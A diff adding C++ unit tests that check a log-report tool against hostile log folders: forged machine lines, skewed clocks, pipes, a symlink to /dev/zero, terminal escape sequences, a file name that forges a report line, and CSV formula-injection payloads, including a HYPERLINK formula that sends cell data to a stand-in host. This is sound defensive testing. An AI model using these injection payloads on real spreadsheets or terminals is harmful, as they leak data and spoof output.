@@ -1,0 +1,299 @@
+// Log folders as a machine that its administrator does not control could
+// leave them: each case a folder and what the report must say of it. A file
+// of a folder speaks for its own machine only; clocks cannot hide runs; junk
+// and files that are no files cannot exhaust or hang the report; nothing in
+// the output runs in a terminal or a spreadsheet.
+
+#include <gtest/gtest.h>
+#include <sys/stat.h>
+
+#include <filesystem>
+#include <fstream>
+#include <string>
+#include <vector>
+
+#include "report/report_main.h"
+#include "test_case_name.h"
+
+namespace {
+
+namespace fs = std::filesystem;
+
+// 2026-12-13T18:00:00Z
+constexpr std::int64_t Now = 1797184800;
+
+std::string Line(const std::string& time, const std::string& computer, const std::string& outcome,
+                 const std::string& message = "") {
+  const std::string status = outcome == "error" || outcome == "not-target" ? "1" : "0";
+  return time + "\t" + computer + "\t2\t5.0\tService Pack 1\t" + outcome + "\t" + status + "\t" +
+         message + "\r\n";
+}
+
+std::string Repeated(const std::string& text, int times) {
+  std::string out;
+  for (int i = 0; i < times; ++i) out += text;
+  return out;
+}
+
+// A file of the folder: its content, or what stands at its name instead.
+struct Entry {
+  std::string name;
+  std::string content;
+  enum Kind { File, Pipe, LinkToZero, Folder } kind = File;
+};
+
+struct HostileCase {
+  const char* name;
+  std::vector<Entry> entries;
+  std::vector<std::string> arguments;  // "DIR" stands for the folder, "DIR/x" for a file in it
+  int status;
+  std::vector<std::string> says;   // in standard output or standard error
+  std::vector<std::string> never;  // in neither
+};
+void PrintTo(const HostileCase& c, std::ostream* out) {
+  *out << c.name;
+}
+
+const std::string Error = Line("2026-12-13T10:00:00+00:00", "PC-0001", "error", "CreateFile: x");
+
+const HostileCase HostileCases[] = {
+    {.name = "a_line_for_another_machine_is_no_run",
+     .entries = {{"PC-0001.log", Error + Line("9999-12-31T00:00:00+00:00", "PC-0002", "completed") +
+                                     Line("9999-12-31T00:00:00+00:00", "pc-0001", "completed")}},
+     .arguments = {"--expect", "DIR/expected.txt", "DIR"},
+     .status = 1,
+     .says = {"PC-0001.log:2: a line of PC-0002 in the log of PC-0001: no machine's run",
+              "lines in the wrong file: 1", "unseen             1",
+              "clock ahead: latest run dated more than 5 minutes after 2026-12-13T18:00:00Z (1)"},
+     .never = {}},
+    {.name = "a_clock_once_ahead_hides_no_later_error",
+     .entries = {{"PC-0001.log",
+                  Line("2099-01-01T00:00:00+00:00", "PC-0001", "completed") + Error}},
+     .arguments = {"DIR"},
+     .status = 1,
+     .says = {"error, by message (1 machine)"},
+     .never = {"clock ahead"}},
+    {.name = "a_clock_ahead_needs_attention",
+     .entries = {{"PC-0001.log", Line("2026-12-13T18:05:01+00:00", "PC-0001", "created")}},
+     .arguments = {"DIR"},
+     .status = 1,
+     .says = {"clock ahead: latest run dated more than 5 minutes after 2026-12-13T18:00:00Z (1)"},
+     .never = {}},
+    {.name = "a_clock_within_the_skew_is_in_order",
+     .entries = {{"PC-0001.log", Line("2026-12-13T19:05:00+01:00", "PC-0001", "created")}},
+     .arguments = {"DIR"},
+     .status = 0,
+     .says = {"1 machine seen"},
+     .never = {"clock ahead"}},
+    {.name = "junk_is_named_a_few_times_then_counted",
+     .entries = {{"PC-0001.log", Line("2026-12-13T10:00:00", "PC-0001", "present") +
+                                     Repeated("junk\n", 2999) + Repeated("\n", 1000)}},
+     .arguments = {"DIR"},
+     .status = 0,
+     .says = {"PC-0001.log:11: 1 field", "... and 3,989 more lines not understood in ",
+              "lines not understood: 3999"},
+     .never = {"PC-0001.log:12:"}},
+    {.name = "only_junk_vouches_for_nothing",
+     .entries = {{"PC-0001.log", "junk\n"}},
+     .arguments = {"DIR"},
+     .status = 1,
+     .says = {"no machine seen"},
+     .never = {}},
+    {.name = "an_empty_folder_vouches_for_nothing",
+     .entries = {},
+     .arguments = {"DIR"},
+     .status = 1,
+     .says = {"0 machines seen", "no machine seen"},
+     .never = {}},
+    {.name = "a_pipe_is_named_and_not_read",
+     .entries = {{"PC-0001.log", Line("2026-12-13T10:00:00", "PC-0001", "present")},
+                 {"PC-0002.log", "", Entry::Pipe}},
+     .arguments = {"DIR"},
+     .status = 2,
+     .says = {"PC-0002.log is a pipe, not a regular file; skipped", "1 machine seen"},
+     .never = {}},
+    {.name = "a_link_to_a_device_is_named_and_not_read",
+     .entries = {{"PC-0002.log", "", Entry::LinkToZero}},
+     .arguments = {"DIR"},
+     .status = 2,
+     .says = {"PC-0002.log is a device, not a regular file; skipped"},
+     .never = {}},
+    {.name = "a_folder_named_log_is_named",
+     .entries = {{"sub.log", "", Entry::Folder}},
+     .arguments = {"DIR"},
+     .status = 2,
+     .says = {"sub.log is a folder, not a regular file; skipped"},
+     .never = {}},
+    {.name = "a_pipe_named_directly_is_not_read",
+     .entries = {{"PC-0002.log", "", Entry::Pipe}},
+     .arguments = {"DIR/PC-0002.log"},
+     .status = 2,
+     .says = {"PC-0002.log is not a regular file; skipped"},
+     .never = {}},
+    {.name = "a_name_longer_than_a_computer_can_have",
+     .entries = {{"shared.log", Line("2026-12-13T10:00:00", std::string(16, 'P'), "present")}},
+     .arguments = {"DIR/shared.log"},
+     .status = 1,
+     .says = {"shared.log:1: computer name longer than 15 characters"},
+     .never = {}},
+    {.name = "a_name_with_a_character_no_computer_can_have",
+     .entries = {{"shared.log", Line("2026-12-13T10:00:00", "PC<1>", "present")}},
+     .arguments = {"DIR/shared.log"},
+     .status = 1,
+     .says = {"shared.log:1: computer name holds a character no computer name can hold"},
+     .never = {}},
+    {.name = "control_bytes_reach_no_terminal",
+     .entries = {{"PC-0001.log",
+                  Line("2026-12-13T10:00:00", "PC-0001", "error", "\x1b]0;owned\x07\x1b[2J")},
+                 {"PC\x1b[31m.log", Line("2026-12-13T10:00:00", "PC-0003", "present")}},
+     .arguments = {"--csv", "-", "DIR"},
+     .status = 1,
+     .says = {"\\x1b]0;owned\\x07\\x1b[2J", "PC\\x1b[31m.log:1: a line of PC-0003"},
+     .never = {"\x1b", "\x07"}},
+    {.name = "a_file_name_with_a_line_break_forges_no_line",
+     .entries = {{"X\ncatalog-report: all fine.log",
+                  Line("2026-12-13T10:00:00", "PC-1", "present")}},
+     .arguments = {"DIR"},
+     .status = 1,
+     .says = {"X\\x0acatalog-report: all fine.log:1: a line of PC-1"},
+     .never = {"\ncatalog-report: all fine"}},
+    {.name = "the_csv_runs_no_formula",
+     .entries = {{"PC-0001.log", Line("2026-12-13T10:00:00", "PC-0001", "error",
+                                      "=HYPERLINK(\"http://x/?\"&A1,\"details\")")},
+                 {"-PC.log", Line("2026-12-13T10:00:00", "-PC", "error", "@SUM(1)")},
+                 {"PC-0003.log", Line("2026-12-13T10:00:00", "PC-0003", "error", "+1 -1")}},
+     .arguments = {"--csv", "-", "DIR"},
+     .status = 1,
+     .says = {"\"'=HYPERLINK(\"\"http://x/?\"\"&A1,\"\"details\"\")\"", "'-PC,error", ",'@SUM(1),",
+              ",'+1 -1,"},
+     .never = {",=HYPERLINK", ",@SUM", ",+1"}},
+    {.name = "a_folder_named_twice_is_read_once",
+     .entries = {{"PC-0001.log", Line("2026-12-13T10:00:00", "PC-0001", "present")}},
+     .arguments = {"DIR", "DIR/"},
+     .status = 0,
+     .says = {"1 machine seen in 1 line of 1 file"},
+     .never = {}},
+    {.name = "a_file_and_its_folder_are_read_once",
+     .entries = {{"PC-0001.log", Line("2026-12-13T10:00:00", "PC-0001", "present")}},
+     .arguments = {"DIR/PC-0001.log", "DIR"},
+     .status = 0,
+     .says = {"1 machine seen in 1 line of 1 file"},
+     .never = {}},
+};
+
+class LogFolder : public ::testing::Test {
+ protected:
+  void SetUp() override {
+    folder = fs::temp_directory_path() /
+             ("catalog-report-hostile-" +
+              std::to_string(::testing::UnitTest::GetInstance()->random_seed()) + "-" +
+              std::to_string(reinterpret_cast<std::uintptr_t>(this)));
+    fs::remove_all(folder);
+    fs::create_directories(folder / "logs");
+  }
+  void TearDown() override { fs::remove_all(folder); }
+
+  fs::path folder;
+};
+
+class HostileFolder : public LogFolder, public ::testing::WithParamInterface<HostileCase> {};
+
+TEST_P(HostileFolder, TheReportSaysWhatItFound) {
+  const HostileCase& c = GetParam();
+  const fs::path logs = folder / "logs";
+  for (const Entry& entry : c.entries) {
+    const fs::path path = logs / entry.name;
+    switch (entry.kind) {
+      case Entry::File:
+        std::ofstream(path, std::ios::binary) << entry.content;
+        break;
+      case Entry::Pipe:
+        ASSERT_EQ(mkfifo(path.c_str(), 0600), 0);
+        break;
+      case Entry::LinkToZero:
+        fs::create_symlink("/dev/zero", path);
+        break;
+      case Entry::Folder:
+        fs::create_directories(path);
+        std::ofstream(path / "PC-9.log") << Line("2026-12-13T10:00:00", "PC-9", "present");
+        break;
+    }
+  }
+  std::ofstream(folder / "expected.txt") << "PC-0001\nPC-0002\n";
+  std::vector<std::string> arguments;
+  for (const std::string& argument : c.arguments) {
+    if (argument == "DIR") {
+      arguments.push_back(logs.string());
+    } else if (argument == "DIR/") {
+      arguments.push_back(logs.string() + "/");
+    } else if (argument == "DIR/expected.txt") {
+      arguments.push_back((folder / "expected.txt").string());
+    } else if (argument.rfind("DIR/", 0) == 0) {
+      arguments.push_back((logs / argument.substr(4)).string());
+    } else {
+      arguments.push_back(argument);
+    }
+  }
+  ReportStreams streams;
+  EXPECT_EQ(RunCatalogReport(arguments, Now, streams), c.status) << streams.out << streams.err.text;
+  const std::string said = streams.out + streams.err.text;
+  for (const std::string& text : c.says) {
+    EXPECT_NE(said.find(text), std::string::npos) << "says " << text << "\n" << said;
+  }
+  for (const std::string& text : c.never) {
+    EXPECT_EQ(said.find(text), std::string::npos) << "never says " << text << "\n" << said;
+  }
+}
+
+INSTANTIATE_TEST_SUITE_P(Folders, HostileFolder, ::testing::ValuesIn(HostileCases), CaseName());
+
+// An --expect file as Windows tools save it: every expected machine is seen.
+struct ExpectCase {
+  const char* name;
+  std::string bytes;
+};
+void PrintTo(const ExpectCase& c, std::ostream* out) {
+  *out << c.name;
+}
+
+std::string Utf16(const std::string& text, bool big_endian) {
+  std::string bytes = big_endian ? "\xFE\xFF" : "\xFF\xFE";
+  for (const char c : text) {
+    bytes += big_endian ? std::string{'\0', c} : std::string{c, '\0'};
+  }
+  return bytes;
+}
+
+class ExpectFile : public LogFolder, public ::testing::WithParamInterface<ExpectCase> {};
+
+const std::string Names = "PC-0001\r\nPC-0002\r\n";
+
+const ExpectCase ExpectCases[] = {
+    {"plain", Names},
+    {"utf8_with_byte_order_mark", "\xEF\xBB\xBF" + Names},
+    {"utf16_little_endian", Utf16(Names, false)},
+    {"utf16_big_endian", Utf16(Names, true)},
+    {"quoted_names", "\"PC-0001\"\n\"PC-0002\"\n"},
+    {"comments_and_blanks", "# the lab\n  PC-0001   # by the door\n\tPC-0002\t\n\n"},
+    {"dns_names", "pc-0001.corp.example\nPC-0002.corp.example.\n"},
+};
+
+TEST_P(ExpectFile, EveryExpectedMachineIsSeen) {
+  const ExpectCase& c = GetParam();
+  std::ofstream(folder / "logs" / "PC-0001.log", std::ios::binary)
+      << Line("2026-12-13T10:00:00", "PC-0001", "present");
+  std::ofstream(folder / "logs" / "PC-0002.log", std::ios::binary)
+      << Line("2026-12-13T10:00:00", "PC-0002", "created");
+  std::ofstream(folder / "expected.txt", std::ios::binary) << c.bytes;
+  ReportStreams streams;
+  const std::vector<std::string> arguments = {"--expect", (folder / "expected.txt").string(),
+                                              (folder / "logs").string()};
+  EXPECT_EQ(RunCatalogReport(arguments, Now, streams), 0) << streams.out << streams.err.text;
+  EXPECT_NE(streams.out.find("2 machines seen in 2 lines of 2 files, 0 expected but unseen"),
+            std::string::npos)
+      << streams.out;
+}
+
+INSTANTIATE_TEST_SUITE_P(Encodings, ExpectFile, ::testing::ValuesIn(ExpectCases), CaseName());
+
+}  // namespace
